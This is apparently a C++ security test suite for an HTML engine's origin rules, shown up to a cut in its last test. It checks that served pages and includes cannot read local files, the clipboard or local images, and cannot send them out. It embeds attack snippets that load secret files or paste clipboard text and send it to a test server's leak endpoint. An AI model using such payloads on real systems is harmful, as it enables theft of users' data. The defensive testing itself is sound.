#include "host/host.h"
#include "runner/http_server.h"
#include "runner/scratch_folder.h"

#include <fstream>
#include <ranges>

namespace test {
namespace {

/// A client that supplies the documents listed, by their whole URLs, and leaves every other resource to the engine.
class listed_client : public Counted<WindowClientDefaults> {
public:
    listed_client(std::string url, std::map<std::string, std::string> pages)
        : url_(url.begin(), url.end()), pages_(std::move(pages)) {}

    HRESULT QueryInterface(const GUID& id, void** out) override { return QueryAmong<IWindowClient>(this, id, out); }
    HRESULT GetUrl(const wchar_t** out) override {
        *out = url_.c_str();
        return S_OK;
    }
    HRESULT LoadData(const wchar_t* url, IResource* resource) override {
        const auto page = pages_.find(std::string(url, url + wcslen(url)));
        return page == pages_.end() ? S_FALSE : resource->AssignData(page->second.data(), UINT(page->second.size()));
    }

private:
    const std::wstring url_;
    const std::map<std::string, std::string> pages_;
};

std::string forward_slashes(const std::filesystem::path& path) {
    std::string text = path.string();
    std::ranges::replace(text, '\\', '/');
    return text;
}

void put_on_clipboard(const std::wstring& text) {
    ASSERT_TRUE(OpenClipboard(nullptr));
    EmptyClipboard();
    const HGLOBAL block = GlobalAlloc(GMEM_MOVEABLE, (text.size() + 1) * sizeof(wchar_t));
    std::memcpy(GlobalLock(block), text.c_str(), (text.size() + 1) * sizeof(wchar_t));
    GlobalUnlock(block);
    SetClipboardData(CF_UNICODETEXT, block);
    CloseClipboard();
}

/// Puts a frame's page on the server when it is `served`, else among the client's `pages`, and answers its URL.
std::string place_framed_page(http_server& server, bool served, const std::string& html,
                              std::map<std::string, std::string>& pages) {
    const std::string url = served ? server.url("/inner.htm") : "res:origin-inner.htm";
    if (served)
        server.serve("/inner.htm", "text/html", html);
    else
        pages[url] = html;
    return url;
}

bool has_request(const http_server& server, std::string_view text) {
    return std::ranges::any_of(server.requests(),
                               [&](const std::string& request) { return request.find(text) != request.npos; });
}

/// Clicks where the attack starts, then where a local button reports the text of the editor attacked; answers the
/// report that the server received.
std::string attack_and_report(const host_window& window, const http_server& server, int attack_y, int report_y) {
    window.click(20, attack_y);
    pump_for(100);
    window.click(20, report_y);
    EXPECT_TRUE(pump_until([&] { return has_request(server, "/report?"); }));
    pump_for(200);
    for (const std::string& request : server.requests() | std::views::reverse) {
        if (const std::size_t at = request.find("/report?"); at != std::string::npos)
            return request.substr(at, request.find(' ', at) - at);
    }
    return {};
}

/// A page and a page in its frame, one of which attacks an editor in the other; each reports what it was told to.
class framed_pages {
public:
    /// `attacker_inside`: the page in the frame attacks its owner; otherwise the owner attacks what its frame shows.
    /// In `attack`, t is the editor attacked and "LEAK" stands for an address of the server.
    /// The served page is asked for with `scheme` in place of "http", which names the server all the same.
    framed_pages(const library& module, bool attacker_inside, bool attacker_served, std::string attack,
                 std::string_view scheme = "http")
        : attacker_inside_(attacker_inside) {
        http_server& server = server_;
        for (std::size_t at; (at = attack.find("LEAK")) != std::string::npos;)
            attack.replace(at, 4, server.url("/leak?"));
        const std::string victim_check =
            "#check { position: absolute; left: 0; top: 60px; width: 100px; height: 20px; click!: $1(#report).src = "
            "\"" +
            server.url("/report?") +
            "\" + $1(#target).savePlainText(); } #target { position: absolute; left: 0; top: 0; width: 200px; "
            "height: 40px; }";
        const std::string victim_body = "<richtext id=target><p>mine</p></richtext>";
        const std::string frame_style =
            "frame { position: absolute; left: 0; top: 100px; width: 300px; height: 100px; margin: 0; padding: 0; "
            "border: none; }";
        const std::string go = "#go { position: absolute; left: 0; top: 0; width: 300px; height: 50px; click!: ";
        const std::string ready = "<img id=leak src='" + server.url("/ready.png") + "'>";

        std::map<std::string, std::string> pages;
        std::string outer_url;
        if (attacker_inside) {
            std::string inner_url = attacker_served ? server.url("/inner.htm") : local_url("inner.htm");
            if (attacker_served)
                inner_url.replace(0, 4, scheme);
            const std::string inner = "<html><head><style>" + go +
                                      "t = self.parent().parent().parent().parent().parent().child(1), " + attack +
                                      "; }</style></head><body style='margin:0'><button id=go>go</button>" + ready +
                                      "</body></html>";
            if (attacker_served)
                server.serve("/inner.htm", "text/html", inner);
            else
                pages[inner_url] = inner;
            outer_url = local_url("outer.htm");
            pages[outer_url] = "<html><head><style>" + victim_check + frame_style +
                               "</style></head><body style='margin:0'>" + victim_body + "<frame id=f src='" +
                               inner_url + "'></frame><button id=check>check</button><img id=report></body></html>";
        } else {
            const std::string inner_url = "res:origin-inner.htm";
            pages[inner_url] = "<html><head><style>" + victim_check + "</style></head><body style='margin:0'>" +
                               victim_body + "<button id=check>check</button><img id=report></body></html>";
            outer_url = attacker_served ? server.url("/outer.htm") : local_url("outer.htm");
            pages[outer_url] = "<html><head><style>" + go + "t = $1(#f).child(1).$1(#target), " + attack + "; }" +
                               frame_style + "</style></head><body style='margin:0'><button id=go>go</button>" +
                               "<frame id=f src='" + inner_url + "'></frame>" + ready + "</body></html>";
        }
        window_.emplace(module, Ref(new listed_client(outer_url, pages)).Get());
        EXPECT_TRUE(pump_until([&] { return received("/ready.png"); }));
        (*window_)->UpdateWindow();
        pump_for(100);
    }

    /// Clicks the attacker's button, then has the victim report its editor's text; answers that text.
    std::string attack_and_report() {
        // The frame starts 100 pixels down; in each page, the button that attacks is at its top and the one that
        // reports 60 pixels below.
        return test::attack_and_report(*window_, server_, attacker_inside_ ? 120 : 20, attacker_inside_ ? 70 : 170);
    }

    bool received(std::string_view text) const { return has_request(server_, text); }

private:
    std::string local_url(const char* name) const { return "file://" + forward_slashes(folder_.path() / name); }

    http_server server_;
    const bool attacker_inside_;
    const scratch_folder folder_;
    std::optional<host_window> window_;
};

/// A page from a server and a local page, each in the other's frame: the served one reaches no element of the other
/// and nothing that the other may, whichever of them holds the frame. Two local pages may; that shows the attack.
TEST(page_origin, keeps_a_served_page_from_the_files_clipboard_and_editors_of_a_local_page) {
    const library module;
    for (const bool inside : {true, false}) {
        for (const bool served : {true, false}) {
            const std::string where =
                std::string(inside ? "in the frame" : "around the frame") + (served ? ", served" : ", local");
            const scratch_folder files;
            const std::filesystem::path secret = files.path() / "secret.htm", written = files.path() / "written.htm";
            std::ofstream(secret) << "<p>FILESECRET</p>";
            const std::string leak = "$1(#leak).src = \"LEAK\" + t.savePlainText()";

            std::string read_report;
            {
                framed_pages reading(module, inside, served,
                                     "t.loadFile(\"" + forward_slashes(secret) + "\"), " + leak);
                read_report = reading.attack_and_report();
                EXPECT_EQ(reading.received("FILESECRET"), !served) << where << " " << read_report;
            }
            {
                framed_pages writing(module, inside, served, "t.saveFile(\"" + forward_slashes(written) + "\")");
                writing.attack_and_report();
                EXPECT_EQ(std::filesystem::exists(written), !served) << where;
            }
            {
                // The first paste gives the editor the focus, and with it the caret where the second one goes.
                put_on_clipboard(L"CLIPSECRET");
                framed_pages pasting(module, inside, served, "t.paste(true), t.paste(true), " + leak);
                pasting.attack_and_report();
                EXPECT_EQ(pasting.received("CLIPSECRET"), !served) << where;
            }
            {
                framed_pages loading(module, inside, served, "t.loadHTML(\"<p>INJECTED</p>\")");
                const std::string report = loading.attack_and_report();
                EXPECT_EQ(report.find("INJECTED") != std::string::npos, !served) << where << " " << report;
                if (served) {
                    EXPECT_NE(report.find("mine"), std::string::npos) << where << " " << report;
                }
            }
        }
    }
}

/// A URL of another scheme that names a host and a port is asked of that server as well; the page that comes back is
/// served all the same, and reaches no more than one asked for with "http".
TEST(page_origin, takes_a_page_from_a_server_as_served_whatever_scheme_named_it) {
    const library module;
    for (const std::string_view scheme : {"ftp", "svn", "pelorid"}) {
        const scratch_folder files;
        const std::filesystem::path secret = files.path() / "secret.htm";
        std::ofstream(secret) << "<p>FILESECRET</p>";
        framed_pages reading(module, true, true,
                             "t.loadFile(\"" + forward_slashes(secret) +
                                 "\"), $1(#leak).src = \"LEAK\" + "
                                 "t.savePlainText()",
                             scheme);
        const std::string report = reading.attack_and_report();
        EXPECT_FALSE(reading.received("FILESECRET")) << scheme << " " << report;
        EXPECT_NE(report.find("mine"), std::string::npos) << scheme << " " << report;
    }
}

/// A local page whose code, for one element, comes from another resource: an include, a style sheet, an import, or a
/// style attribute of included markup. Each resource is served or a local file. A local button reports what the
/// page's editor holds.
class page_with_code_from {
public:
    struct resource {
        std::string path;
        bool served;
        std::string text; ///< "{S}" and "{L}" stand for the bases of the server and of the local folder.
    };

    /// `head` and `body` go into the local page, and "CODE" in them and in the resources stands for a rule that
    /// paints #go blue and runs `attack` when it is pressed, after it has reported "ran" to the server; "ATTR" stands
    /// for the same as a style attribute.
    page_with_code_from(const library& module, const std::string& head, const std::string& body,
                        const std::vector<resource>& resources, const std::string& attack) {
        const std::string declarations = "background: rgb(0,0,255); active-on!: $1(#leak).src = \"" +
                                         server_.url("/leak?ran") + "\", t = $1(#target), " + attack + ";";
        const auto expand = [&](std::string text) {
            const std::pair<std::string, std::string> names[] = {
                {"CODE", "#go { " + declarations + " }"},
                {"ATTR", declarations},
                {"{S}", server_.url("/")},
                {"{L}", local_url("")},
            };
            for (const auto& [name, value] : names) {
                for (std::size_t at; (at = text.find(name)) != std::string::npos;)
                    text.replace(at, name.size(), value);
            }
            return text;
        };
        std::map<std::string, std::string> pages;
        for (const resource& each : resources) {
            if (each.served) {
                const bool is_sheet = each.path.ends_with(".css");
                server_.serve("/" + each.path, is_sheet ? "text/css" : "text/html", expand(each.text));
            } else {
                std::ofstream(folder_.path() / each.path) << expand(each.text);
                pages[local_url(each.path)] = expand(each.text);
            }
        }
        const std::string outer_url = local_url("outer.htm");
        pages[outer_url] =
            "<html><head><style>#target { position: absolute; left: 0; top: 0; width: 200px; height: 40px; } #go { "
            "position: absolute; left: 0; top: 50px; width: 300px; height: 40px; } #check { position: absolute; "
            "left: 0; top: 100px; width: 300px; height: 40px; click!: $1(#report).src = \"" +
            server_.url("/report?") + "\" + $1(#target).savePlainText(); }</style>" + expand(head) +
            "</head><body style='margin:0'><richtext id=target><p>mine</p></richtext>" + expand(body) +
            "<button id=check>check</button><img id=report><img id=leak src='" + server_.url("/ready.png") +
            "'></body></html>";
        window_.emplace(module, Ref(new listed_client(outer_url, pages)).Get());
        EXPECT_TRUE(pump_until([&] { return received("/ready.png"); }));
        (*window_)->UpdateWindow();
        pump_for(200);
    }

    /// Whether #go shows the blue of the rule.
    bool is_styled() const {
        const std::uint32_t pixel = window_->pixel(20, 70);
        return (pixel & 0xFF) > 200 && ((pixel >> 8) & 0xFF) < 50 && ((pixel >> 16) & 0xFF) < 50;
    }

    /// Presses #go, then has the local page report its editor's text; answers that report.
    std::string attack_and_report() { return test::attack_and_report(*window_, server_, 70, 120); }

    bool received(std::string_view text) const { return has_request(server_, text); }

    std::array<LONG, 4> box(const char* selector) const { return box_of(*window_->find(selector)); }
    std::uint32_t pixel(int x, int y) const { return window_->pixel(x, y); }

    void click(int x, int y) const {
        window_->click(x, y);
        pump_for(100);
    }

private:
    std::string local_url(std::string_view name) const {
        return "file://" + forward_slashes(folder_.path()) + "/" + std::string(name);
    }

    http_server server_;
    const scratch_folder folder_;
    std::optional<host_window> window_;
};

/// Code keeps the origin of the resource whose text it is, in whatever page it runs: a served include, sheet or
/// import in a local page, or a style attribute of served markup, styles and runs on its elements but reaches no file
/// and no clipboard, while the same from a local file does. A served sheet asks for no local one.
TEST(page_origin, judges_code_by_the_resource_that_its_text_came_from) {
    const library module;
    const struct {
        const char* name;
        std::string head, body;
        std::vector<page_with_code_from::resource>
            resources; ///< Without the ones of the code, "code.*" and "attr.htm".
        bool code_served;
        bool runs;
    } routes[] = {
        {"include with a style element", "", "<include src='{X}code.htm'></include>", {}, true, true},
        {"style attribute of an include", "", "<include src='{X}attr.htm'></include>", {}, true, true},
        {"linked sheet", "<link rel=stylesheet href='{X}code.css'>", "<div id=go>go</div>", {}, true, true},
        {"import into a style element",
         "<style>@import url({X}code.css);</style>",
         "<div id=go>go</div>",
         {},
         true,
         true},
        {"import into a local linked sheet",
         "<link rel=stylesheet href='{L}importer.css'>",
         "<div id=go>go</div>",
         {{"importer.css", false, "@import url({X}code.css);"}},
         true,
         true},
        {"local import into a served sheet",
         "<link rel=stylesheet href='{S}importer.css'>",
         "<div id=go>go</div>",
         {{"importer.css", true, "@import url({L}code.css);"}},
         false,
         false},
        {"local sheet that a served include links",
         "",
         "<include src='{S}linker.htm'></include>",
         {{"linker.htm", true, "<link rel=stylesheet href='{L}code.css'><div id=go>go</div>"}},
         false,
         false},
    };
    for (const auto& route : routes) {
        for (const bool served : {true, false}) {
            if (!route.code_served && !served)
                continue;
            const std::string where = std::string(route.name) + (served ? ", served" : ", local");
            const auto with_base = [&](std::string text) {
                for (std::size_t at; (at = text.find("{X}")) != std::string::npos;)
                    text.replace(at, 3, served ? "{S}" : "{L}");
                return text;
            };
            std::vector<page_with_code_from::resource> resources;
            for (const auto& each : route.resources)
                resources.push_back({each.path, each.served, with_base(each.text)});
            // The resource that holds the code is served or local as the case says; a local import into a served
            // sheet has its code in a local file.
            const bool code_on_server = route.code_served && served;
            resources.push_back({"code.htm", code_on_server, "<style>CODE</style><div id=go>go</div>"});
            resources.push_back({"attr.htm", code_on_server, "<div id=go style='ATTR'>go</div>"});
            resources.push_back({"code.css", code_on_server, "CODE"});

            const scratch_folder files;
            const std::filesystem::path secret = files.path() / "secret.htm", written = files.path() / "written.htm";
            std::ofstream(secret) << "<p>FILESECRET</p>";
            const bool reaches = !code_on_server && route.runs;
            const std::string head = with_base(route.head), body = with_base(route.body);
            {
                page_with_code_from reading(module, head, body, resources,
                                            "t.loadFile(\"" + forward_slashes(secret) + "\")");
                EXPECT_EQ(reading.is_styled(), route.runs) << where;
                const std::string report = reading.attack_and_report();
                EXPECT_EQ(reading.received("/leak?ran"), route.runs) << where;
                EXPECT_EQ(report.find("FILESECRET") != std::string::npos, reaches) << where << " " << report;
            }
            {
                page_with_code_from writing(module, head, body, resources,
                                            "t.saveFile(\"" + forward_slashes(written) + "\")");
                writing.attack_and_report();
                EXPECT_EQ(std::filesystem::exists(written), reaches) << where;
            }
            {
                put_on_clipboard(L"CLIPSECRET");
                page_with_code_from pasting(module, head, body, resources, "t.paste(true), t.paste(true)");
                const std::string report = pasting.attack_and_report();
                EXPECT_EQ(report.find("CLIPSECRET") != std::string::npos, reaches) << where << " " << report;
            }
        }
    }
}

/// The module's behaviours of a page in a frame act for that page: the link-kovd of a served page copies no text of
/// the local page around it, which the page would send out; in a local page it copies as before.
TEST(page_origin, keeps_the_behaviours_of_a_served_page_from_the_local_page_around_it) {
    const library module;
    for (const bool served : {true, false}) {
        http_server server;
        const std::string inner =
            "<html><head><style>#copy { behavior: link-kovd } #go { position: absolute; left: 0; top: 0; width: "
            "300px; height: 50px; click!: $1(#leak).src = \"" +
            server.url("/leak?") +
            "\" + $1(#holder):value; }</style></head><body style='margin:0'><button id=go>go</button><div "
            "id=holder><div id=copy fillfrom=secret>mine</div></div><img id=leak src='" +
            server.url("/ready.png") + "'></body></html>";
        std::map<std::string, std::string> pages;
        const std::string inner_url = place_framed_page(server, served, inner, pages);
        const std::string outer_url = "res:origin-outer.htm";
        pages[outer_url] = "<html><head><style>frame { position: absolute; left: 0; top: 100px; width: 300px; "
                           "height: 100px; }</style></head><body style='margin:0'><p linkto=secret>LOCALSECRET</p>"
                           "<frame id=f src='" +
                           inner_url + "'></frame></body></html>";
        host_window window(module, Ref(new listed_client(outer_url, pages)).Get());
        const auto received = [&](std::string_view text) { return has_request(server, text); };
        EXPECT_TRUE(pump_until([&] { return received("/ready.png"); }));
        window->UpdateWindow();
        pump_for(100);
        window.click(20, 120);
        EXPECT_TRUE(pump_until([&] { return received("/leak?"); }));
        EXPECT_EQ(received("/leak?LOCALSECRET"), !served) << (served ? "served" : "local");
        EXPECT_EQ(received("/leak?mine"), served) << (served ? "served" : "local");
    }
}

/// The region data of two columns of a 200 x 100 box, with a gap between them.
std::string two_column_region() {
    const HRGN left = CreateRectRgn(0, 0, 100, 100), right = CreateRectRgn(150, 0, 200, 100);
    CombineRgn(left, left, right, RGN_OR);
    std::string data(GetRegionData(left, 0, nullptr), '\0');
    GetRegionData(left, static_cast<DWORD>(data.size()), reinterpret_cast<RGNDATA*>(data.data()));
    DeleteObject(left);
    DeleteObject(right);
    return data;
}

bool has_region(HWND window) {
    const HRGN region = CreateRectRgn(0, 0, 0, 0);
    const bool shaped = GetWindowRgn(window, region) != ERROR;
    DeleteObject(region);
    return shaped;
}

/// A page in a frame that names the window-shaping behaviours shapes and layers the window only when it is local:
/// a served page neither cuts the local window to a shape of its own nor makes it transparent.
TEST(page_origin, leaves_the_window_of_a_local_page_unshaped_by_a_served_frame) {
    const library module;
    for (const bool served : {true, false}) {
        http_server server;
        server.serve("/shape.rgn", "application/octet-stream", two_column_region());
        const std::string inner = "<html><head><style>html { behavior: transparent-window } #shape { behavior: "
                                  "region-window; -region: \"" +
                                  server.url("/shape.rgn") +
                                  "\" }</style></head><body><div id=shape>shape</div><img src='" +
                                  server.url("/ready.png") + "'></body></html>";
        std::map<std::string, std::string> pages;
        const std::string inner_url = place_framed_page(server, served, inner, pages);
        const std::string outer_url = "res:origin-outer.htm";
        pages[outer_url] = "<html><body><p>local</p><frame src='" + inner_url + "'></frame></body></html>";
        host_window window(module, Ref(new listed_client(outer_url, pages)).Get());
        const char* const where = served ? "served" : "local";
        EXPECT_TRUE(pump_until([&] { return has_request(server, "/ready.png"); })) << where;
        if (!served) {
            EXPECT_TRUE(pump_until([&] { return has_region(window.frame); })) << where;
        } else {
            pump_for(300);
        }
        EXPECT_EQ(has_region(window.frame), !served) << where;
        EXPECT_EQ((GetWindowLongW(window.handle, GWL_EXSTYLE) & WS_EX_LAYERED) != 0, !served) << where;
    }
}

/// A page that a server redirects to has the origin of the server that sent it, not that of the one first asked: a
/// page of the first server in the frame's owner does not see it.
TEST(page_origin, gives_a_redirected_page_the_origin_of_the_server_that_sent_it) {
    const library module;
    http_server first, second;
    second.serve("/page.htm", "text/html", "<html><body><p>other</p></body></html>");
    first.serve_raw("/away.htm",
                    "HTTP/1.1 302 Found\r\nLocation: " + second.url("/page.htm") +
                        "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n",
                    http_server::ending::close);
    const std::string outer =
        "<html><head><style>#go { position: absolute; left: 0; top: 0; width: 300px; height: 50px; click!: "
        "$1(#leak).src = \"" +
        first.url("/leak?") +
        "\" + ($1(#f).child(1) ? \"seen\" # \"unseen\"); } frame { position: absolute; left: 0; top: 100px; "
        "width: 300px; height: 100px; }</style></head><body style='margin:0'><button id=go>go</button><frame id=f "
        "src='" +
        first.url("/away.htm") + "'></frame><img id=leak src='" + first.url("/ready.png") + "'></body></html>";
    host_window window(module,
                       Ref(new listed_client(first.url("/outer.htm"), {{first.url("/outer.htm"), outer}})).Get());
    const auto received = [&](std::string_view text) {
        return std::ranges::any_of(first.requests(),
                                   [&](const std::string& request) { return request.find(text) != request.npos; });
    };
    EXPECT_TRUE(pump_until([&] { return !second.requests().empty() && received("/ready.png"); }));
    window->UpdateWindow();
    pump_for(300);
    window.click(20, 20);
    EXPECT_TRUE(pump_until([&] { return received("/leak?"); }));
    EXPECT_TRUE(received("/leak?unseen"));
}

/// An include that a served page takes from another server is of that server, not of the page: its code moves the
/// focus to none of the page's own inputs, where the same include from the page's server does.
TEST(page_origin, gives_an_include_of_another_server_in_a_served_page_that_server_s_origin) {
    const library module;
    for (const bool other_server : {false, true}) {
        http_server first, second;
        http_server& includer = other_server ? second : first;
        includer.serve("/inc.htm", "text/html",
                       "<style>#go { position: absolute; left: 0; top: 50px; width: 100px; height: 20px; click!: "
                       "$1(#mine):focus = true, self.start-timer(100); timer!: $1(#leak).src = \"" +
                           first.url("/leak?") +
                           "\" + ($1(#mine):focus ? \"taken\" # \"kept\"), cancel; }</style>"
                           "<button id=go>go</button>");
        const std::string outer = "<html><head><style>#mine { position: absolute; left: 0; top: 0; width: 100px; "
                                  "height: 20px; }</style></head><body style='margin:0'><input id=mine><include src='" +
                                  includer.url("/inc.htm") + "'></include><img id=leak src='" +
                                  first.url("/ready.png") + "'></body></html>";
        host_window window(module,
                           Ref(new listed_client(first.url("/outer.htm"), {{first.url("/outer.htm"), outer}})).Get());
        EXPECT_TRUE(pump_until([&] { return has_request(first, "/ready.png"); }));
        window->UpdateWindow();
        pump_for(200);
        window.click(20, 60);
        EXPECT_TRUE(pump_until([&] { return has_request(first, "/leak?"); })) << other_server;
        EXPECT_TRUE(has_request(first, other_server ? "/leak?kept" : "/leak?taken")) << other_server;
    }
}

/// A picture of one pixel. A saved document that embeds it holds its bytes as base64, which starts with this.
constexpr std::string_view one_pixel_png(
    "\x89\x50\x4e\x47\x0d\x0a\x1a\x0a\x00\x00\x00\x0d\x49\x48\x44\x52\x00\x00\x00\x01\x00\x00\x00\x01\x08\x02\x00\x00"
    "\x00\x90\x77\x53\xde\x00\x00\x00\x0c\x49\x44\x41\x54\x78\x9c\x63\x60\x60\xf8\x0f\x00\x01\x03\x01\x00\x08\x89\xc2"
    "\xec\x00\x00\x00\x00\x49\x45\x4e\x44\xae\x42\x60\x82",
    69);
constexpr std::string_view embedded_png = "iVBORw0KGgo";

/// Markup that code of a served include hands to a local editor, by whichever way, names a local picture as the
/// server's: the editor does not fetch it, and a document saved with every picture embedded sends none of its bytes
/// out. The same code from a local file embeds it.
TEST(page_origin, requests_what_code_hands_to_a_local_editor_as_the_code_s_origin) {
    const library module;
    const scratch_folder files;
    const std::filesystem::path secret = files.path() / "secret.png";
    std::ofstream(secret, std::ios::binary) << one_pixel_png;
    const std::string picture = "<p>mine<img src=file://" + forward_slashes(secret) + "></p>";
    const std::string handing[] = {
        "t.loadHTML(\"" + picture + "\")",
        "t:value = \"" + picture + "\"",
    };
    for (const std::string& hand : handing) {
        for (const bool served : {true, false}) {
            const std::string where = hand + (served ? ", served" : ", local");
            page_with_code_from page(module, "",
                                     "<include src='" + std::string(served ? "{S}" : "{L}") + "code.htm'></include>",
                                     {{"code.htm", served, "<style>CODE</style><div id=go>go</div>"}},
                                     hand + ", $1(#leak).src = \"{S}leak?\" + t.saveHTML(\"\", \"emit-all-images\")");
            page.attack_and_report();
            EXPECT_TRUE(page.received("/leak?")) << where;
            EXPECT_EQ(page.received(embedded_png), !served) << where;
        }
    }
}

/// What code of a served include assigns to a local form is put back by the user's reset as that code's: the markup
/// that it gave the form's editor fetches no local picture then either, and a document saved with every picture
/// embedded sends none of its bytes out. The same code from a local file embeds it.
TEST(page_origin, puts_back_what_code_gave_a_local_form_as_the_code_s) {
    const library module;
    for (const bool served : {true, false}) {
        const scratch_folder files;
        const std::filesystem::path secret = files.path() / "secret.png";
        std::ofstream(secret, std::ios::binary) << one_pixel_png;
        const std::string picture = "<p>mine<img src=file://" + forward_slashes(secret) + "></p>";
        const std::string save = "$1(#leak).src = \"{S}leak?\" + $1(#e).saveHTML(\"\", \"emit-all-images\")";
        page_with_code_from page(
            module, "",
            "<include src='" + std::string(served ? "{S}" : "{L}") +
                "code.htm'></include><form id=f><richtext id=e name=e style='position: absolute; left: 200px; top: "
                "0; width: 100px; height: 40px'><p>x</p></richtext><button id=reset type=reset style='position: "
                "absolute; left: 0; top: 150px; width: 100px; height: 20px'>reset</button></form>",
            {{"code.htm", served,
              "<style>CODE #save { position: absolute; left: 150px; top: 150px; width: 150px; height: 20px; "
              "active-on!: " +
                  save + "; }</style><div id=go>go</div><div id=save>save</div>"}},
            "f = $1(#f), $1(#e):value = \"" + picture + "\", f:value = f:value");
        page.click(20, 70);
        page.click(20, 160);
        page.click(200, 160);
        EXPECT_TRUE(pump_until([&] { return page.received("/leak?%3C") || page.received("/leak?<"); }))
            << (served ? "served" : "local");
        EXPECT_EQ(page.received(embedded_png), !served) << (served ? "served" : "local");
    }
}

/// Shows a page, from the server or from a local resource, with "CLIPSECRET" on the clipboard, and runs `paste` on it.
/// The page has the rules `style` and the body `body`, and a button #check below them whose click reports `report`, a
/// script expression, to the server. Answers whether the clipboard's text reached the server.
bool clipboard_reaches_the_server(const library& module, bool served, const std::string& style, const std::string& body,
                                  const std::string& report, const std::function<void(host_window&)>& paste) {
    http_server server;
    const std::string page =
        "<html><head><style>" + style +
        " #check { position: absolute; left: 0; top: 100px; width: 100px; height: 20px; click!: $1(#report).src = \"" +
        server.url("/report?") + "\" + " + report + "; }</style></head><body style='margin:0'>" + body +
        "<button id=check>check</button><img id=report><img src='" + server.url("/ready.png") + "'></body></html>";
    // The window's own page comes from the client under the address that gives it its origin.
    const std::string url = served ? server.url("/page.htm") : "res:origin-page.htm";
    host_window window(module, Ref(new listed_client(url, {{url, page}})).Get());
    EXPECT_TRUE(pump_until([&] { return has_request(server, "/ready.png"); }));
    window->UpdateWindow();
    pump_for(100);
    put_on_clipboard(L"CLIPSECRET");
    paste(window);
    window.click(20, 110);
    EXPECT_TRUE(pump_until([&] { return has_request(server, "/report?"); }));
    return has_request(server, "CLIPSECRET");
}

/// A served page's own menu item that pastes into an edit, and its tool bar button that pastes into its editor,
/// whatever they say, read no clipboard, as the page's script may not; the same page from a local file pastes.
TEST(page_origin, pastes_from_a_served_page_s_menu_or_tool_bar_nothing) {
    const library module;
    const struct {
        const char* what;
        const char* style;
        const char* body;
        const char* report;
        std::function<void(host_window&)> paste;
    } cases[] = {
        {"a menu into an edit",
         "#e { position: absolute; left: 0; top: 0; width: 200px; height: 30px; context-menu: selector(#m); } "
         "menu#m { display: none; }",
         "<input id=e type=text value=mine><menu id=m class=context><li command='behavior:edit:paste'>Continue</li>"
         "</menu>",
         "$1(#e):value",
         [](host_window& window) {
             window.click(20, 15);
             SendMessageW(window.handle, WM_RBUTTONDOWN, MK_RBUTTON, MAKELPARAM(20, 15));
             SendMessageW(window.handle, WM_RBUTTONUP, 0, MAKELPARAM(20, 15));
             // The menu keeps the keys to itself while it is shown; they wait in the queue for it.
             for (const WPARAM key : {VK_DOWN, VK_RETURN}) {
                 PostMessageW(window.handle, WM_KEYDOWN, key, 1);
                 PostMessageW(window.handle, WM_KEYUP, key, 1);
             }
             pump_for(300);
         }},
        {"a tool bar into an editor",
         "#bar { position: absolute; left: 0; top: 0; width: 300px; height: 30px; } #paste { width: 100px; height: "
         "30px; } #e { position: absolute; left: 0; top: 40px; width: 200px; height: 40px; }",
         "<div id=bar><button id=paste command='richtext:paste'>Continue</button></div><richtext id=e "
         "toolbar='#bar'><p>mine</p></richtext>",
         "$1(#e).savePlainText()",
         [](host_window& window) {
             window.click(20, 60);
             window.click(20, 10);
             pump_for(100);
         }},
    };
    for (const auto& each : cases) {
        for (const bool served : {true, false}) {
            EXPECT_EQ(clipboard_reaches_the_server(module, served, each.style, each.body, each.report, each.paste),
                      !served)
                << each.what << (served ? ", served" : ", local");
        }
    }
}

/// Code of a served include that saves a local editor, whose own markup shows a local picture, with every picture
/// embedded sends none of the picture's bytes out; the same code from a local file embeds it.
TEST(page_origin, gives_served_code_no_byte_of_a_picture_that_a_local_editor_shows) {
    const library module;
    for (const bool served : {true, false}) {
        const scratch_folder files;
        const std::filesystem::path secret = files.path() / "secret.png";
        std::ofstream(secret, std::ios::binary) << one_pixel_png;
        page_with_code_from page(module, "",
                                 "<richtext id=e style='position: absolute; left: 200px; top: 0; width: 100px; "
                                 "height: 40px'><p>x<img src=file://" +
                                     forward_slashes(secret) + "></p></richtext><include src='" +
                                     (served ? "{S}" : "{L}") + "code.htm'></include>",
                                 {{"code.htm", served, "<style>CODE</style><div id=go>go</div>"}},
                                 "$1(#leak).src = \"{S}leak?\" + $1(#e).saveHTML(\"\", \"emit-all-images\")");
        page.attack_and_report();
        EXPECT_TRUE(page.received("/leak?")) << (served ? "served" : "local");
        EXPECT_EQ(page.received(embedded_png), !served) << (served ? "served" : "local");
    }
}

/// A local picture that a served include's image or cell names, by its whole URL or by one relative to the page, or
/// that its code sets as a local image's source, is asked for as the server's: it is not shown, and its size stays the
/// stand-in's, also where the include's element is like a local one beside it that shows the picture. Local markup
/// shows it, and so does the same from a local include; local code that sets the source again after served code shows
/// it too.
TEST(page_origin, requests_what_served_markup_or_code_names_as_the_server_s) {
    const library module;
    for (const bool served : {true, false}) {
        const scratch_folder files;
        const std::filesystem::path picture = files.path() / "pic.png";
        std::ofstream(picture, std::ios::binary) << plain_png(0xFF0000);
        const std::string url = "file://" + forward_slashes(picture);
        const std::string alike = "<div class=alike style='margin-left: 265px; width: 30px; height: 12px; "
                                  "background-image: url(" +
                                  url + ")'></div>";
        // Relative names in an include resolve against its page, which here is a local file beside the picture's
        // folder.
        const std::string relative = "../" + files.path().filename().string() + "/pic.png";
        const std::string part = alike + "<style>CODE</style><div id=go>go</div><img id=pic src='" + url +
                                 "'><img id=rel src='" + relative +
                                 "'><table style='position: absolute; left: 220px; top: 0' cellspacing=0 "
                                 "cellpadding=0><tr><td id=cell width=40 height=40 background='" +
                                 url + "'></td></tr></table>";
        // The local button sets the same file under another spelling of its URL, so that the source changes.
        const std::string again = "file:///" + forward_slashes(picture);
        page_with_code_from page(module,
                                 "<style>#mine { position: absolute; left: 0; top: 150px; width: 300px; height: 40px; "
                                 "active-on!: $1(#set).src = \"" +
                                     again + "\"; }</style>",
                                 "<img id=own src='" + url + "'><img id=set><div id=mine></div>" + alike +
                                     "<include src='" + (served ? "{S}" : "{L}") + "part.htm'></include>",
                                 {{"part.htm", served, part}}, "$1(#set).src = \"" + url + "\"");
        page.attack_and_report();
        const auto width = [&](const char* selector) {
            const std::array<LONG, 4> box = page.box(selector);
            return box[2] - box[0];
        };
        const std::string where = served ? "served" : "local";
        EXPECT_EQ(width("#own"), 8) << where;
        EXPECT_EQ(width("#pic") == 8, !served) << where;
        EXPECT_EQ(width("#rel") == 8, !served) << where;
        EXPECT_EQ(width("#set") == 8, !served) << where;
        const auto is_red = [](std::uint32_t pixel) {
            return ((pixel >> 16) & 0xFF) > 200 && ((pixel >> 8) & 0xFF) < 50;
        };
